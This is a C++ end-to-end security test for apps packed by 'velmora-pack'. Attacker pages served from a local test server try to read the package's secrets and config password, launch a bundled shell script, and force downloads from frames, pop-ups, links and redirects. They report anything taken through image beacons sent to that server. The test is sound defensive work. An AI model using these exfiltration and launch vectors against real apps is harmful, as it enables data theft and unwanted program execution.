// Web pages against a real packed app: an app made by velmora-pack with a
// program, an archive offered for saving, a secret script and a password in
// its configuration, run as its own process. Pages of a small http server on
// 127.0.0.1 try to start the program, save the archive, read the secret and
// the configuration, from a frame of the app's page, from a pop-up the app's
// page opened, from the main window after a link, and through redirects into
// the package. The app's own page does the same first and keeps its powers,
// so that "nothing happened" afterwards means something.
#include <gtest/gtest.h>

#include <algorithm>
#include <chrono>
#include <csignal>
#include <deque>
#include <filesystem>
#include <map>
#include <memory>
#include <mutex>
#include <optional>
#include <string>
#include <vector>

#include <sys/stat.h>

#include "bridge/BridgeWire.h"
#include "e2e/E2eHarness.h"
#include "support/LoopbackHttpServer.h"

namespace velmora::e2e {
namespace {

namespace fs = std::filesystem;
using testing::ReadFileBytes;
using testing::WriteFileBytes;

constexpr const char *Title = "Attack Target";
// What the package keeps from the web: the text of its secret files, and the
// password in its configuration entry.
constexpr const char *Secret = "Qx7-package-secret-Zw4";
constexpr const char *Password = "hunter2-Pw9";
constexpr const char *MarkerVariable = "VELMORA_ATTACK_MARKERS";

// A 1x1 GIF.
const std::string SecretGif("GIF89a\x01\x00\x01\x00\x80\x00\x00\x00\x00\x00\xff\xff\xff!\xf9\x04\x01\x00\x00\x00\x00,"
                            "\x00\x00\x00\x00\x01\x00\x01\x00\x00\x02\x02\x44\x01\x00;",
                            43);

// One action of an attack, run alike by the attacker's pages and by the app's
// page. Every outcome is reported as an image request to the server
// (/report?ID=RESULT), "read:" first when something of the target came back;
// a late outcome after the fallback ("silent", for actions that cannot see
// their own outcome) is reported too. next runs once, after the first report.
const char *const AttackScript = R"JS(
function velAttack(id, action, target, server, fallback, next) {
  var first = true;
  function report(result) {
    var beacon = new Image();
    beacon.src = server + '/report?' + id + '=' + encodeURIComponent(result);
    (window.velKeep = window.velKeep || []).push(beacon);
    if (first) {
      first = false;
      if (next) { setTimeout(next, 0); }
    }
  }
  if (fallback) { setTimeout(function () { if (first) { report('silent'); } }, fallback); }
  try {
    switch (action) {
    case 'none': report('done'); break;
    case 'navigate': location.href = target; break;
    case 'top': top.location.href = target; break;
    case 'opener': opener.location.href = target; break;
    case 'open': window.open(target); break;
    case 'link':
    case 'download':
      var a = document.createElement('a'); a.href = target; a.textContent = action;
      if (action === 'download') { a.download = 'bundle.zip'; }
      document.body.appendChild(a); a.click(); break;
    case 'frame':
      var f = document.createElement('iframe');
      f.onload = function () {
        try { report('read:' + f.contentDocument.body.textContent); } catch (e) { report('blocked'); }
      };
      f.src = target; document.body.appendChild(f); break;
    case 'script':
      window.secretRan = '';
      var s = document.createElement('script');
      s.onload = function () { report(window.secretRan ? 'read:' + window.secretRan : 'blocked'); };
      s.onerror = function () { report('blocked'); };
      s.src = target; document.head.appendChild(s); break;
    case 'xhr':
      var x = new XMLHttpRequest(); x.open('GET', target, false); x.send();
      report(x.status === 200 ? 'read:' + x.responseText : 'blocked'); break;
    case 'fetch':
      fetch(target).then(function (r) { return r.text(); })
        .then(function (t) { report('read:' + t); }, function () { report('blocked'); }); break;
    case 'img':
      var i = new Image();
      i.onload = function () { report('read:' + i.naturalWidth + 'x' + i.naturalHeight); };
      i.onerror = function () { report('blocked'); };
      i.src = target; break;
    case 'external':
      if (window.external && typeof window.external.appOpenFile === 'function') {
        window.external.appOpenFile(target); report('read:called');
      } else {
        report('blocked');
      }
      break;
    case 'has-external':
      report(window.external && typeof window.external.appOpenFile === 'function' ? 'read:function' : 'blocked');
      break;
    }
  } catch (e) {
    report('blocked');
  }
}
)JS";

// The app's page: takes its orders from the test's server, one script at a
// time (/next answers with the next order, or nothing).
const char *const AppPage = R"(<!doctype html><html><head><title>The app's page</title><script>@SCRIPT@</script>
<script>
var velServer = '@ORIGIN@';
var velSeq = 0;
function velPoll() {
  var s = document.createElement('script');
  s.src = velServer + '/next?' + (++velSeq);
  s.onload = s.onerror = function () { s.remove(); setTimeout(velPoll, 100); };
  document.head.appendChild(s);
}
addEventListener('load', velPoll);
</script></head><body>app</body></html>)";

// An attacker's page: runs its vectors in turn, then reports SOURCE-done.
const char *const AttackPage = R"(<!doctype html><html><head><script>@SCRIPT@</script></head><body>attacker<script>
var velVectors = @VECTORS@;
function velRun(i) {
  if (i === velVectors.length) { velAttack('@SOURCE@-done', 'none', '', location.origin, 0, null); return; }
  var v = velVectors[i];
  velAttack(v[0], v[1], v[2], location.origin, v[3], function () { velRun(i + 1); });
}
addEventListener('load', function () { velRun(0); });
</script></body></html>)";

std::string Replace(std::string text, const std::string &token, const std::string &value) {
  text.replace(text.find(token), token.size(), value);
  return text;
}

// A script string literal.
std::string Quoted(const std::string &text) {
  std::string out = "'";
  for (const char c : text) {
    if (c == '\'' || c == '\\') {
      out += '\\';
    }
    out += c;
  }
  return out + "'";
}

std::string Decoded(const std::string &text) {
  return bridge::PercentDecode(text).value_or(text);
}

// What the test's server knows: the attacker's pages, the orders for the
// app's page, and the reports that came.
class TAttackSite {
public:
  TAttackSite() : FServer([this](const std::string &target) { return Answer(target); }) {}

  [[nodiscard]] std::string Origin() const { return FServer.Origin(); }
  [[nodiscard]] std::string Url(const std::string &target) const { return FServer.Url(target); }
  // A URL of the server that redirects (302) to to.
  [[nodiscard]] std::string Redirect(const std::string &to) const { return Url("/go?" + to); }

  void SetPage(const std::string &path, const std::string &body) {
    const std::lock_guard lock(FMutex);
    FPages[path] = body;
  }
  // A script for the app's page to run.
  void Order(const std::string &script) {
    const std::lock_guard lock(FMutex);
    FOrders.push_back("try { " + script + "; } catch (e) {}");
  }
  [[nodiscard]] bool OrdersTaken() const {
    const std::lock_guard lock(FMutex);
    return FOrders.empty();
  }
  // Every report of id, in the order they came.
  [[nodiscard]] std::vector<std::string> Reports(const std::string &id) const {
    const std::lock_guard lock(FMutex);
    const auto found = FReports.find(id);
    return found != FReports.end() ? found->second : std::vector<std::string>{};
  }
  [[nodiscard]] std::map<std::string, std::vector<std::string>> AllReports() const {
    const std::lock_guard lock(FMutex);
    return FReports;
  }
  [[nodiscard]] std::vector<std::string> Requests() const { return FServer.Requests(); }

private:
  testing::THttpAnswer Answer(const std::string &target) {
    const std::size_t mark = target.find('?');
    const std::string path = target.substr(0, mark);
    const std::string query = mark == std::string::npos ? "" : target.substr(mark + 1);
    testing::THttpAnswer answer;
    const std::lock_guard lock(FMutex);
    if (path == "/go") {
      answer.Status = "302 Found";
      answer.ExtraHeaders = "Location: " + Decoded(query) + "\r\n";
    } else if (path == "/next") {
      answer.ContentType = "text/javascript";
      if (!FOrders.empty()) {
        answer.Body = FOrders.front();
        FOrders.pop_front();
      }
    } else if (path == "/report") {
      const std::size_t equals = query.find('=');
      FReports[query.substr(0, equals)].push_back(equals == std::string::npos ? "" : Decoded(query.substr(equals + 1)));
      answer.ContentType = "image/gif";
      answer.Body = SecretGif;
    } else if (path == "/bundle.zip") {
      answer.ContentType = "application/zip";
      answer.ExtraHeaders = "Content-Disposition: attachment; filename=bundle.zip\r\n";
      answer.Body = "the attacker's bundle";
    } else if (const auto page = FPages.find(path); page != FPages.end()) {
      answer.Body = page->second;
    } else {
      answer.Status = "404 Not Found";
    }
    return answer;
  }

  mutable std::mutex FMutex;
  std::map<std::string, std::string> FPages;
  std::deque<std::string> FOrders;
  std::map<std::string, std::vector<std::string>> FReports;
  // Last: it stops (and joins its threads) before the rest goes.
  testing::TLoopbackHttpServer FServer;
};

// ---- the rows ---------------------------------------------------------------

// Where an attacking page is.
enum TSource : unsigned {
  FromFrame = 1, // a web page in a frame of the app's page
  FromPopup = 2, // a web page the app's page opened as a pop-up
  FromMain = 4,  // a web page the app's page linked to, in the main window
  FromAll = 7,
};

const struct {
  TSource Source;
  const char *Name;
} Sources[] = {{FromFrame, "frame"}, {FromPopup, "popup"}, {FromMain, "main"}};

constexpr const char *Program = "site/tools/setup.sh";
constexpr const char *Archive = "site/data/bundle.zip";

struct TVector {
  const char *Action;
  // A package path (a "vel://" URL is made of it), a path of the attacker's
  // server ("/..."), or, for the script bridge, the path a page passes to it.
  const char *Target;
  bool Redirect; // the URL is the attacker's, redirecting into the package
  unsigned Sources;
  // Navigations cannot see their own outcome: they report "silent" after a
  // while, and run after the reads, since one that went through would leave
  // the page.
  bool Navigation;
};

const TVector WebVectors[] = {
    {"script", "site/secret.js", false, FromAll, false},
    {"script", "site/secret.js", true, FromAll, false},
    {"xhr", "site/secret.txt", false, FromAll, false},
    {"xhr", "site/secret.txt", true, FromAll, false},
    {"fetch", "site/secret.txt", false, FromAll, false},
    {"fetch", "site/secret.txt", true, FromAll, false},
    {"img", "site/secret.gif", false, FromAll, false},
    {"img", "site/secret.gif", true, FromAll, false},
    {"frame", "site/secret.html", false, FromAll, false},
    {"frame", "site/secret.html", true, FromAll, false},
    {"xhr", "vel-config", false, FromAll, false},
    {"fetch", "vel-config", true, FromAll, false},
    {"external", "tools/setup.sh", false, FromAll, false},
    // The attacker's own file, without a click of the user's.
    {"download", "/bundle.zip", false, FromAll, true},
    {"download", Archive, false, FromAll, true},
    {"download", Archive, true, FromAll, true},
    {"link", Archive, false, FromAll, true},
    {"open", Program, false, FromAll, true},
    {"link", Program, false, FromAll, true},
    {"top", Program, false, FromFrame, true},
    {"top", Program, true, FromFrame, true},
    {"top", Archive, false, FromFrame, true},
    {"opener", Program, false, FromPopup, true},
    {"opener", Program, true, FromPopup, true},
    {"opener", Archive, false, FromPopup, true},
    {"navigate", Archive, false, FromAll, true},
    {"navigate", Program, false, FromAll, true},
    {"navigate", Program, true, FromAll, true},
};

// The app's own page: what it reads ("" when it must read nothing).
struct TAppRead {
  const char *Action;
  const char *Target;
  bool Redirect;
  std::string Reads;
};

const TAppRead AppReads[] = {
    {"script", "site/secret.js", false, std::string("read:") + Secret},
    {"xhr", "site/secret.txt", false, std::string("read:") + Secret},
    {"fetch", "site/secret.txt", false, std::string("read:") + Secret},
    {"img", "site/secret.gif", false, "read:1x1"},
    {"frame", "site/secret.html", false, std::string("read:") + Secret},
    {"has-external", "", false, "read:function"},
    // The configuration entry is the runtime's, never a page's.
    {"xhr", "vel-config", false, ""},
    {"fetch", "vel-config", false, ""},
    // A redirect into the package is never followed, whoever asks.
    {"frame", "site/secret.html", true, ""},
    {"xhr", "site/secret.txt", true, ""},
    {"img", "site/secret.gif", true, ""},
};

// ---- the test ---------------------------------------------------------------

// A file of the user's, as it was.
struct TUserFile {
  std::string Path;
  std::string Content;
  fs::file_time_type Time;
};

class PackedAppUnderAttack : public ::testing::Test {
protected:
  static void SetUpTestSuite() { Site = std::make_unique<TAttackSite>(); }
  static void TearDownTestSuite() { Site.reset(); }

  [[nodiscard]] std::string VelUrl(const std::string &target, bool redirect) const {
    const std::string url = "vel://" + target;
    return redirect ? Site->Redirect(url) : url;
  }

  // The lines the program and its local twin wrote when they were started.
  [[nodiscard]] std::string Started() const { return ReadFileBytes(App.Path("markers") + "/started"); }

  // Answers a save dialog that shows with Cancel; whether one showed.
  bool CancelSaveDialog() {
    const std::vector<std::string> dialogs = FindWindows(App.Process().Pid(), ExactName("Save As"));
    for (const std::string &dialog : dialogs) {
      Xdotool("windowactivate --sync " + dialog);
      Xdotool("key Escape");
    }
    return !dialogs.empty();
  }

  void BuildAndStart() {
    const std::string markers = App.Path("markers");
    fs::create_directories(markers);
    App.AddSiteFile("index.html", Replace(Replace(AppPage, "@SCRIPT@", AttackScript), "@ORIGIN@", Site->Origin()));
    App.AddSiteFile("secret.js", std::string("window.secretRan = '") + Secret + "';");
    App.AddSiteFile("secret.txt", Secret);
    App.AddSiteFile("secret.html", std::string("<html><body>") + Secret + "</body></html>");
    App.AddSiteFile("secret.gif", SecretGif);
    App.AddSiteFile("tools/setup.sh", std::string("#!/bin/sh\necho packaged >> \"$") + MarkerVariable + "/started\"\n");
    fs::permissions(App.Path("site/tools/setup.sh"), fs::perms::owner_exec, fs::perm_options::add);
    App.AddSiteFile("data/bundle.zip", std::string("PK\x05\x06", 4) + std::string(18, '\0'));
    // The same program beside the executable, as a link to it also starts.
    fs::create_directories(App.ProgramDir() + "/tools");
    App.AddProgramFile("tools/setup.sh", std::string("#!/bin/sh\necho local >> \"$") + MarkerVariable + "/started\"\n",
                       true);
    App.Build(std::string("AppTitle=") + Title + "\nAppPassword=" + Password +
              "\nExecuteFileExts=sh\nExtractFileExts=zip\n");

    // The user's files: one in the download folder with the archive's name,
    // one in the home folder.
    const std::string home = App.Path("home");
    fs::create_directories(home + "/Downloads");
    WriteFileBytes(home + "/Downloads/bundle.zip", "the user's own bundle");
    WriteFileBytes(home + "/notes.txt", "the user's notes");
    for (const std::string &path : {home + "/Downloads/bundle.zip", home + "/notes.txt"}) {
      UserFiles.push_back({path, ReadFileBytes(path), fs::last_write_time(path)});
    }

    App.SetEnvironment({std::string(MarkerVariable) + "=" + markers});
    App.Start();
    const std::optional<std::string> prompt = WaitForWindow(App.Process().Pid(), ExactName(Title));
    ASSERT_TRUE(prompt) << App.Err();
    Xdotool("windowactivate --sync " + *prompt);
    Xdotool(std::string("type --delay 20 '") + Password + "'");
    ASSERT_TRUE(App.WaitUntilReady()) << App.Err();
    ASSERT_TRUE(App.MainWindow(Title)) << App.Err();
  }

  // Runs action from the app's page; its first report ("<none>" when none
  // came).
  std::string FromApp(const std::string &id, const std::string &action, const std::string &target, int fallback) {
    Site->Order("velAttack(" + Quoted(id) + ", " + Quoted(action) + ", " + Quoted(target) + ", " +
                Quoted(Site->Origin()) + ", " + std::to_string(fallback) + ", null)");
    WaitUntil([&] { return !Site->Reports(id).empty(); });
    const std::vector<std::string> reports = Site->Reports(id);
    return reports.empty() ? "<none>" : reports.front();
  }

  // The attacker's page for source, its vectors with their report ids.
  std::string AttackPageFor(TSource source, const std::string &name, std::vector<std::string> &ids) const {
    std::string vectors = "[";
    for (const bool navigations : {false, true}) {
      for (std::size_t row = 0; row < std::size(WebVectors); ++row) {
        const TVector &v = WebVectors[row];
        if ((v.Sources & source) == 0 || v.Navigation != navigations) {
          continue;
        }
        const std::string id = name + "-" + std::to_string(row);
        const std::string target = std::string_view(v.Action) == "external" ? v.Target
                                   : v.Target[0] == '/'                     ? Site->Url(v.Target)
                                                                            : VelUrl(v.Target, v.Redirect);
        // The fallback only paces the vectors: a frame or navigation that
        // was refused never answers. A late answer is still reported, and
        // the reports are read after the watch that ends the run.
        vectors += (vectors.size() > 1 ? "," : "") + std::string("[") + Quoted(id) + "," + Quoted(v.Action) + "," +
                   Quoted(target) + "," + "700" + "]";
        ids.push_back(id);
      }
    }
    return Replace(Replace(Replace(AttackPage, "@SCRIPT@", AttackScript), "@VECTORS@", vectors + "]"), "@SOURCE@",
                   name);
  }

  static std::unique_ptr<TAttackSite> Site;
  TApp App;
  std::vector<TUserFile> UserFiles;
};

std::unique_ptr<TAttackSite> PackedAppUnderAttack::Site;

TEST_F(PackedAppUnderAttack, WebPagesStartReadAndWriteNothingWhileTheAppsOwnPageCan) {
  VELMORA_REQUIRE_WINDOW_MANAGER();
  BuildAndStart();
  if (HasFatalFailure()) {
    return;
  }
  int serial = 0;

  // A link of the app's page starts the packaged program and its twin beside
  // the executable, each once. These come first: once a frame of the page
  // has gone to the web (a read below does), a navigation that no user
  // started gets no file action, whoever asked for it.
  FromApp("app-program", "link", VelUrl(Program, false), 500);
  ASSERT_TRUE(WaitUntil([&] {
    const std::string started = Started();
    return started.find("packaged") != std::string::npos && started.find("local") != std::string::npos;
  })) << App.Err();
  ::usleep(static_cast<useconds_t>(std::chrono::microseconds(Watch).count()));
  const std::string started = Started();
  EXPECT_TRUE(started == "packaged\nlocal\n" || started == "local\npackaged\n") << started;

  // A link of the app's page to the archive offers it for saving.
  FromApp("app-archive", "link", VelUrl(Archive, false), 500);
  EXPECT_TRUE(WaitUntil([&] { return CancelSaveDialog(); })) << "no save dialog for the app's own link";
  EXPECT_TRUE(WaitUntil([&] { return FindWindows(App.Process().Pid(), ExactName("Save As")).empty(); }));

  // The app's own page reads its package, and nothing through a redirect.
  for (const TAppRead &row : AppReads) {
    const std::string id = "app-" + std::to_string(++serial);
    const std::string report = FromApp(id, row.Action, VelUrl(row.Target, row.Redirect), row.Redirect ? 2000 : 0);
    SCOPED_TRACE(std::string("app page: ") + row.Action + " " + row.Target + (row.Redirect ? " (redirected)" : ""));
    if (row.Reads.empty()) {
      EXPECT_NE(report.rfind("read:", 0), 0U) << report;
      EXPECT_EQ(report.find(Password), std::string::npos) << report;
    } else {
      EXPECT_EQ(report, row.Reads);
    }
  }

  // The web's turn. Requests to the package from here on are the web's.
  const std::size_t eventsBefore = App.Events().size();
  bool saveDialogShown = false;
  for (const auto &source : Sources) {
    SCOPED_TRACE(std::string("from a ") + source.Name);
    std::vector<std::string> ids;
    const std::string page = "/attack-" + std::string(source.Name) + ".html";
    Site->SetPage(page, AttackPageFor(source.Source, source.Name, ids));
    switch (source.Source) {
    case FromFrame:
      Site->Order("var f = document.createElement('iframe'); f.src = " + Quoted(Site->Url(page)) +
                  "; document.body.appendChild(f)");
      break;
    case FromPopup:
      Site->Order("window.open(" + Quoted(Site->Url(page)) + ")");
      break;
    default:
      // Last: the app's page is left for the attacker's.
      Site->Order("velAttack('leave', 'link', " + Quoted(Site->Url(page)) + ", '', 0, null)");
      break;
    }
    // Until the page has run everything it could; a save dialog that a web
    // page got is a failure, and is cancelled so the rest can run.
    const std::string done = std::string(source.Name) + "-done";
    WaitUntil([&] {
      if (CancelSaveDialog()) {
        saveDialogShown = true;
        // The vectors run in turn: the dialog is the first unanswered one's,
        // or that of one just before it.
        const auto running =
            std::find_if(ids.begin(), ids.end(), [&](const std::string &id) { return Site->Reports(id).empty(); });
        const TVector *row =
            running == ids.end() ? nullptr : &WebVectors[std::stoul(running->substr(running->find('-') + 1))];
        ADD_FAILURE() << "a save dialog for the web page, at "
                      << (row == nullptr
                              ? std::string("its end")
                              : std::string(row->Action) + " " + row->Target + (row->Redirect ? " (redirected)" : ""));
      }
      return !Site->Reports(done).empty();
    });
    for (const std::string &id : ids) {
      const std::size_t row = std::stoul(id.substr(id.find('-') + 1));
      if (!WebVectors[row].Navigation) {
        // The attack really ran.
        EXPECT_FALSE(Site->Reports(id).empty()) << WebVectors[row].Action << " " << WebVectors[row].Target;
      }
    }
  }

  // Whatever comes late comes within the watch.
  WaitUntil(
      [&] {
        saveDialogShown = CancelSaveDialog() || saveDialogShown;
        return false;
      },
      Watch);
  EXPECT_FALSE(saveDialogShown) << "a web page got a save dialog";
  EXPECT_EQ(Started(), started) << "a web page started a program";

  // Nothing of the package came back to the attacker, by any road.
  for (const auto &[id, reports] : Site->AllReports()) {
    if (id.rfind("app-", 0) == 0) {
      continue;
    }
    for (const std::string &report : reports) {
      std::string row = id;
      if (const std::size_t dash = id.find('-'); dash != std::string::npos && id.substr(dash + 1) != "done") {
        const TVector &v = WebVectors[std::stoul(id.substr(dash + 1))];
        row += std::string(" ") + v.Action + " " + v.Target + (v.Redirect ? " (redirected)" : "");
      }
      EXPECT_NE(report.rfind("read:", 0), 0U) << row << ": " << report;
    }
  }
  for (const std::string &request : Site->Requests()) {
    if (request.rfind("/report?app-", 0) == 0) {
      continue;
    }
    const std::string text = Decoded(request);
    EXPECT_EQ(text.find(Secret), std::string::npos) << text;
    EXPECT_EQ(text.find(Password), std::string::npos) << text;
  }
  // The package served no web page anything.
  const std::vector<std::string> events = App.Events();
  for (std::size_t i = eventsBefore; i < events.size(); ++i) {
    EXPECT_NE(events[i].rfind("request ", 0), 0U) << events[i];
    EXPECT_NE(events[i].rfind("box ", 0), 0U) << events[i];
  }

  // The user's files are as they were, and nothing came beside them.
  for (const TUserFile &file : UserFiles) {
    ASSERT_TRUE(fs::is_regular_file(file.Path)) << file.Path;
    EXPECT_EQ(ReadFileBytes(file.Path), file.Content) << file.Path;
    EXPECT_EQ(fs::last_write_time(file.Path), file.Time) << file.Path;
  }
  std::vector<std::string> downloads;
  for (const auto &entry : fs::directory_iterator(App.Path("home/Downloads"))) {
    downloads.push_back(entry.path().filename().string());
  }
  EXPECT_EQ(downloads, std::vector<std::string>{"bundle.zip"});

  App.Process().Signal(SIGTERM);
  EXPECT_EQ(App.Process().WaitExit(), 0) << App.Err();
}

} // namespace
} // namespace velmora::e2e
